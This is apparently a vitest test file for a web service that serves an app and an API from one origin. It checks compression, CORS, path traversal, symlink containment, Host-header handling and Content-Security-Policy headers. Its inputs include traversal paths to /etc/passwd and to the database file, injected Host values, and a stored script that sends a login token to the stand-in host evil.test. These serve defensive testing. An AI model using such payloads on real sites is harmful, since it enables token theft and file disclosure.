/*
 * Starts a real service on a temporary app folder and checks over HTTP what a single origin hands
 * out: built files and their compressed copies, API answers, generated pictures and protective
 * headers. The tests share one service and one folder, set up once and removed at the end, so
 * files, links and database changes made by one test are still there for those after it. The
 * privacy text, for example, is overwritten only after the test that looks for its title. The test
 * of the public address starts and closes a second service of its own.
 */
import { mkdirSync, mkdtempSync, rmSync, symlinkSync, writeFileSync } from 'node:fs';
import { brotliCompressSync, brotliDecompressSync, gunzipSync, gzipSync } from 'node:zlib';
import { request } from 'node:http';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { RunningService } from './index';
import { acceptedEncodings } from './http';
import { encodePng } from './png';
import { Client, info, start, type Answer } from './test/helpers';

/**
 * One pixel in four bytes, encoded as a real PNG so that the upload test sends genuine picture
 * data.
 */
const PNG_1PX = encodePng(1, 1, new Uint8Array([255, 0, 0, 255]));

/**
 * Assigned in beforeAll, so it may be read only inside tests and helpers they call. Test tables
 * such as the one for it.each are built earlier, while it is still undefined.
 */
let svc: RunningService;
let app: string;

beforeAll(async () => {
  // The random suffix that mkdtempSync adds keeps parallel runs out of each other's folder.
  app = mkdtempSync(join(tmpdir(), 'kalmor-app-'));
  mkdirSync(join(app, 'assets'));
  writeFileSync(join(app, 'index.html'), '<!doctype html><title>app</title>');
  writeFileSync(join(app, 'assets', 'main.js'), 'console.log(1)');
  writeFileSync(join(app, 'assets', 'style.css'), 'body{}');
  // Later tests write more files, such as big.js, after this start and expect them to be served,
  // so the service cannot rely on a list of files made at start-up.
  svc = await start({ staticDir: app });
});
afterAll(async () => {
  await svc.close();
  rmSync(app, { recursive: true, force: true });
});

/** A raw GET with a Host header of our choice. */
function getWithHost(path: string, host: string): Promise<string> {
  // Connects to the loopback address whatever name the Host header carries. It resolves with the
  // body alone, so a caller that needs the status has to use something else.
  return new Promise((resolve, reject) => {
    const req = request({ host: '127.0.0.1', port: svc.httpPort, path, headers: { Host: host } }, (res) => {
      let body = '';
      res.on('data', (d) => (body += d));
      res.on('end', () => resolve(body));
    });
    // Without this a refused connection would leave the promise pending until the test times out.
    req.on('error', reject);
    req.end();
  });
}

describe('one origin for the app and the service', () => {
  it('serves the built app, with its types, and the API on the same paths', async () => {
    const index = await fetch(`${svc.httpUrl}/`);
    expect(index.headers.get('content-type')).toBe('text/html; charset=utf-8');
    expect(await index.text()).toContain('<title>app</title>');
    expect((await fetch(`${svc.httpUrl}/assets/main.js`)).headers.get('content-type')).toBe('text/javascript; charset=utf-8');
    expect((await fetch(`${svc.httpUrl}/assets/style.css`)).headers.get('content-type')).toBe('text/css; charset=utf-8');
    // The same path "/" gave the HTML page above; here the action parameter makes it an API call.
    const api = (await (await fetch(`${svc.httpUrl}/?action=config`)).json()) as Answer;
    expect(api.code).toBe(0);
    const head = await fetch(`${svc.httpUrl}/assets/main.js`, { method: 'HEAD' });
    expect(head.status).toBe(200);
    expect(await head.text()).toBe('');
  });

  it('sends the build\'s compressed copy the client takes, with Vary and the same cache header', async () => {
    // 26 characters repeated 50 times give 1300, which compress well, so the copies clearly differ
    // from the plain file.
    const js = 'console.log("compressed");'.repeat(50);
    writeFileSync(join(app, 'assets', 'big.js'), js);
    writeFileSync(join(app, 'assets', 'big.js.br'), brotliCompressSync(js));
    writeFileSync(join(app, 'assets', 'big.js.gz'), gzipSync(js));
    // Uses the plain HTTP client because fetch decompresses a body by itself, which would hide the
    // bytes sent. Chunks stay Buffers, since compressed data is not text.
    const raw = (accept: string) =>
      new Promise<{ headers: Record<string, unknown>; body: Buffer }>((resolve, reject) => {
        const req = request(`${svc.httpUrl}/assets/big.js`, { headers: { 'Accept-Encoding': accept } }, (res) => {
          const chunks: Buffer[] = [];
          res.on('data', (c: Buffer) => chunks.push(c));
          res.on('end', () => resolve({ headers: res.headers, body: Buffer.concat(chunks) }));
        });
        req.on('error', reject);
        req.end();
      });
    // Accept header, expected encoding, and how to undo it. Brotli wins in the first row although
    // gzip is named first, and q=0 rules it out in the third.
    const cases: [string, string | undefined, (b: Buffer) => Buffer][] = [
      ['gzip, deflate, br', 'br', brotliDecompressSync],
      ['gzip', 'gzip', gunzipSync],
      ['br;q=0, gzip', 'gzip', gunzipSync],
      ['identity', undefined, (b) => b],
    ];
    for (const [accept, encoding, decode] of cases) {
      const r = await raw(accept);
      expect(r.headers['content-encoding'], accept).toBe(encoding);
      // Expected for the uncompressed answer too, so that a shared cache keeps the variants apart.
      // The lifetime below is 365 × 86,400 seconds, one year.
      expect(r.headers.vary, accept).toBe('Accept-Encoding');
      expect(r.headers['cache-control'], accept).toBe('public, max-age=31536000, immutable');
      expect(decode(r.body).toString(), accept).toBe(js);
    }
    // A file without copies goes as it is.
    const css = await fetch(`${svc.httpUrl}/assets/style.css`, { headers: { 'Accept-Encoding': 'br' } });
    expect(css.headers.get('content-encoding')).toBeNull();
    expect(await css.text()).toBe('body{}');
  });

  // The wanted lists are in order of preference. Equal weights put br first whatever the header's
  // order, and a lower weight moves it back. A star stands for both encodings, yet gzip named
  // explicitly survives "*;q=0". An empty header yields none, and x-gzip counts as gzip.
  it.each([
    ['br, gzip', ['br', 'gzip']],
    ['gzip, br', ['br', 'gzip']],
    ['gzip;q=1, br;q=0.5', ['gzip', 'br']],
    ['br;q=0', []],
    ['*', ['br', 'gzip']],
    ['*;q=0, gzip', ['gzip']],
    ['', []],
    ['x-gzip', ['gzip']],
  ])('reads Accept-Encoding "%s"', (header, want) => {
    expect(acceptedEncodings(header)).toEqual(want);
  });

  it('never serves a file outside the app folder', async () => {
    // An encoded slash is not resolved by the URL parser, so the "..%2f" path reaches the service
    // as written. The last path is simply absent and gets the same 404.
    for (const path of ['/../package.json', '/%2e%2e/%2e%2e/etc/passwd', '/assets/..%2f..%2fservice.db', '/%00index.html', '/nothing-here.js']) {
      expect((await fetch(svc.httpUrl + path)).status, path).toBe(404);
    }
  });

  it('answers CORS pre-flights and marks every answer for any origin', async () => {
    const pre = await fetch(`${svc.httpUrl}/?action=userinfo`, {
      method: 'OPTIONS',
      headers: { Origin: 'http://localhost:5173', 'Access-Control-Request-Method': 'GET', 'Access-Control-Request-Headers': 'authorization' },
    });
    expect(pre.status).toBe(204);
    expect(pre.headers.get('access-control-allow-origin')).toBe('*');
    // The app's calls carry an Authorization header, which a browser sends across origins only if
    // the pre-flight answer allows it.
    expect(pre.headers.get('access-control-allow-headers')).toMatch(/Authorization/);
    expect(pre.headers.get('access-control-allow-methods')).toMatch(/POST/);
    expect((await fetch(`${svc.httpUrl}/?action=config`)).headers.get('access-control-allow-origin')).toBe('*');
  });

  it('builds the addresses it hands out from its own address, never from the Host header', async () => {
    for (const host of ['evil.example', 'evil.example:8123', 'evil"><script>']) {
      const raw = await getWithHost('/?action=main&pageIndex=1&size=1&cate_id=0', host);
      // Checks the raw text before parsing, so the foreign name may not turn up in any member, not
      // just in the image address.
      expect(raw, host).not.toContain('evil');
      const body = JSON.parse(raw) as { info: { articleList: Array<{ image: string }> } };
      expect(body.info.articleList[0].image.startsWith(`${svc.httpUrl}/media/`)).toBe(true);
    }
  });

  it('hands out the configured public address, in answers and upload addresses', async () => {
    // The trailing slash is deliberate input: the addresses expected below have a single slash
    // between host and path.
    const pub = await start({ publicUrl: 'https://hub.kalmor.example/' });
    try {
      const c = await new Client(pub).loginDemo();
      const main = info<{ articleList: Array<{ image: string }> }>(await c.get('main', { pageIndex: 1, size: 1, cate_id: 0 }));
      expect(main.articleList[0].image).toMatch(/^https:\/\/hub\.kalmor\.example\/media\//);
      const form = new FormData();
      form.append('Filedata', new Blob([new Uint8Array(PNG_1PX)]), 'dot.png');
      const up = info<{ url: string }>(await c.post('uploadfile', form, '&type=img'));
      expect(up.url).toMatch(/^https:\/\/hub\.kalmor\.example\/uploads\/[0-9a-f]{32}\.png$/);
      // The address comes back as an avatar: it is kept as our own path.
      info(await c.get('updateinfo', { avatar: up.url }));
      // pluck makes the query return the bare column value instead of a row object.
      expect(pub.db.sqlite.prepare('SELECT avatar FROM users WHERE id = ?').pluck().get(pub.db.demo.id)).toMatch(/^\/uploads\//);
    } finally {
      await pub.close();
    }
    // Start-up rejects an address with another scheme, and one with a path behind the host.
    await expect(start({ publicUrl: 'ftp://x' })).rejects.toThrow(/public address/);
    await expect(start({ publicUrl: 'http://x/app' })).rejects.toThrow(/public address/);
  });

  it('serves no link that leads out of the app folder, and links inside it', async () => {
    const outside = mkdtempSync(join(tmpdir(), 'kalmor-secret-'));
    try {
      writeFileSync(join(outside, 'secret.txt'), 'secret');
      symlinkSync(join(outside, 'secret.txt'), join(app, 'assets', 'leak.txt'));
      symlinkSync(outside, join(app, 'linked'));
      // The target lies inside the folder, so this link must work: what counts is where a link
      // leads, not that it is a link.
      symlinkSync(join(app, 'assets', 'main.js'), join(app, 'alias.js'));
      // A compressed "copy" that is a link out of the folder is not sent either.
      writeFileSync(join(outside, 'secret.br'), 'secret');
      symlinkSync(join(outside, 'secret.br'), join(app, 'assets', 'style.css.br'));
      const css = await fetch(`${svc.httpUrl}/assets/style.css`, { headers: { 'Accept-Encoding': 'br' } });
      expect(css.headers.get('content-encoding')).toBeNull();
      expect(await css.text()).toBe('body{}');
      for (const path of ['/assets/leak.txt', '/linked/secret.txt', '/linked/']) {
        const res = await fetch(svc.httpUrl + path);
        expect(res.status, path).toBe(404);
        expect(await res.text()).not.toContain('secret');
      }
      expect(await (await fetch(`${svc.httpUrl}/alias.js`)).text()).toBe('console.log(1)');
    } finally {
      rmSync(outside, { recursive: true, force: true });
    }
  });

  it('makes its own pictures: covers, banners with titles, products, flags, default avatars', async () => {
    const cfg = (await (await fetch(`${svc.httpUrl}/?action=main&pageIndex=1&size=1&cate_id=0`)).json()) as { info: { articleList: Array<{ image: string }>; bannerList: Array<{ image: string }> } };
    for (const url of [cfg.info.articleList[0].image, cfg.info.bannerList[0].image, `${svc.httpUrl}/media/product/1.svg`, `${svc.httpUrl}/media/flag/cn.svg`]) {
      const res = await fetch(url);
      expect(res.headers.get('content-type'), url).toBe('image/svg+xml');
      // The class [\s\S] also matches line breaks, which a dot would not.
      expect(await res.text()).toMatch(/^<\?xml[\s\S]*<svg[\s\S]*<\/svg>\s*$/);
    }
    expect(await (await fetch(cfg.info.bannerList[0].image)).text()).toContain('BORVAKE');
    const avatar = await fetch(`${svc.httpUrl}/upload/img/20231230/avatar_male.jpg`);
    expect(avatar.headers.get('content-type')).toBe('image/png');
    // Bytes 1 to 3 of the PNG signature spell the name; byte 0 is not a letter. The content type
    // follows the data here, not the .jpg in the path.
    expect(Buffer.from(await avatar.arrayBuffer()).subarray(1, 4).toString()).toBe('PNG');
    expect((await fetch(`${svc.httpUrl}/media/cover/${'x'.repeat(80)}.svg`)).status).toBe(404);
  });

  it('serves the privacy page that the app’s web page opens', async () => {
    const res = await fetch(`${svc.httpUrl}/yszc`);
    expect(res.headers.get('content-type')).toBe('text/html; charset=utf-8');
    expect(await res.text()).toContain('Privacy Policy');
  });

  it('runs no script on the app’s origin: the privacy page is a sandbox, the app’s page allows only its own scripts', async () => {
    // Puts a script into the stored text itself. As fetch runs no scripts, the test judges by the
    // policy header: a sandbox without allow-scripts stops a browser from running it.
    svc.db.sqlite.prepare('UPDATE setting_texts SET value = ? WHERE id = 19').run('<p>policy</p><script>fetch("//evil.test/?t=" + localStorage.getItem("kalmor.token"))</script>');
    const privacy = await fetch(`${svc.httpUrl}/yszc`);
    const policy = privacy.headers.get('content-security-policy') ?? '';
    expect(policy).toMatch(/(^|; )sandbox( |;)/);
    expect(policy).not.toMatch(/allow-scripts|allow-same-origin/);
    expect(policy).toMatch(/default-src 'none'/);
    const page = (await fetch(`${svc.httpUrl}/`)).headers.get('content-security-policy') ?? '';
    // Captures everything up to the next semicolon, so any further source beside 'self' fails the
    // comparison.
    const script = /(?:^|; )script-src ([^;]*)/.exec(page)?.[1];
    expect(script).toBe("'self'");
    // The WebSocket listens on a port of its own, which 'self' does not cover, so the policy has
    // to name it.
    expect(page).toMatch(new RegExp(`connect-src [^;]*ws://127\\.0\\.0\\.1:${svc.wsPort}`));
    expect(page).toMatch(/object-src 'none'/);
  });

  it('lets no site frame the app’s pages', async () => {
    for (const path of ['/', '/index.html']) {
      const res = await fetch(`${svc.httpUrl}${path}`);
      // The pattern requires the directive to stand whole between semicolons. X-Frame-Options says
      // the same to browsers that do not know frame-ancestors.
      expect(res.headers.get('content-security-policy')).toMatch(/(^|; )frame-ancestors 'none'($|;)/);
      expect(res.headers.get('x-frame-options')).toBe('DENY');
    }
  });
});
